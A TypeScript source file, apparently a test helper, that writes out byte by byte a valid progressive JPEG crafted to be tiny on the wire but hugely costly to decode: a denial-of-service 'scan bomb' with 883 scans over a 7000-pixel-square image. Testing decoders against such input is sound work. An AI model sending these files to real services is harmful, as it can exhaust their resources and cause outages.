// Pictures that are valid and small on the wire but costly to decode, written byte by byte here.

/** Writes bits most significant first, stuffing a zero byte after every 0xFF. */
class Bits {
  private readonly bytes: number[] = [];
  private acc = 0;
  private used = 0;
  put(value: number, length: number): void {
    for (let i = length - 1; i >= 0; i--) {
      this.acc = (this.acc << 1) | ((value >> i) & 1);
      if (++this.used === 8) this.flushByte();
    }
  }
  private flushByte(): void {
    this.bytes.push(this.acc);
    if (this.acc === 0xff) this.bytes.push(0);
    this.acc = 0;
    this.used = 0;
  }
  /** Pads the last byte with ones, as a scan ends. */
  end(): number[] {
    if (this.used > 0) this.put(0xff, 8 - this.used);
    return this.bytes;
  }
}

const marker = (code: number, body: number[]) => [0xff, code, (body.length + 2) >> 8, (body.length + 2) & 0xff, ...body];

/**
 * A grey progressive JPEG of `size`×`size` pixels, flat, with a scan per AC coefficient and per
 * bit of it: one DC scan and 63 × (1 + `refinements`) AC scans (883 with the default 13). Every
 * scan is a few end-of-band runs on the wire, yet the decoder walks every block of the picture
 * in each of them.
 */
export function scanBombJpeg(size = 7000, refinements = 13): Buffer {
  const blocks = Math.ceil(size / 8) ** 2;
  const out: number[] = [0xff, 0xd8];
  // one quantisation table of ones
  out.push(...marker(0xdb, [0x00, ...Array<number>(64).fill(1)]));
  // progressive frame, 8 bits, one component
  out.push(...marker(0xc2, [8, size >> 8, size & 0xff, size >> 8, size & 0xff, 1, 1, 0x11, 0]));
  // DC table: one symbol (difference category 0), code "0"
  out.push(...marker(0xc4, [0x00, 1, ...Array<number>(15).fill(0), 0x00]));
  // AC table: the fifteen end-of-band runs EOB0..EOB14, four-bit codes
  const eobs = Array.from({ length: 15 }, (_, r) => r << 4);
  out.push(...marker(0xc4, [0x10, 0, 0, 0, 15, ...Array<number>(12).fill(0), ...eobs]));
  const scan = (ss: number, se: number, ah: number, al: number, bits: Bits) => {
    out.push(...marker(0xda, [1, 1, 0x00, ss, se, (ah << 4) | al]), ...bits.end());
  };
  // the DC scan: every block's difference is zero
  const dc = new Bits();
  for (let i = 0; i < blocks; i++) dc.put(0, 1);
  scan(0, 0, 0, 0, dc);
  // one band of a single coefficient: every block ends at once, in runs of up to 32,767 blocks
  const emptyBand = () => {
    const bits = new Bits();
    for (let left = blocks; left > 0; ) {
      const run = Math.min(left, 32767);
      const r = Math.floor(Math.log2(run));
      bits.put(r, 4);
      if (r > 0) bits.put(run - (1 << r), r);
      left -= run;
    }
    return bits;
  };
  for (let k = 1; k <= 63; k++) {
    scan(k, k, 0, refinements, emptyBand());
    for (let al = refinements - 1; al >= 0; al--) scan(k, k, al + 1, al, emptyBand());
  }
  out.push(0xff, 0xd9);
  return Buffer.from(out);
}
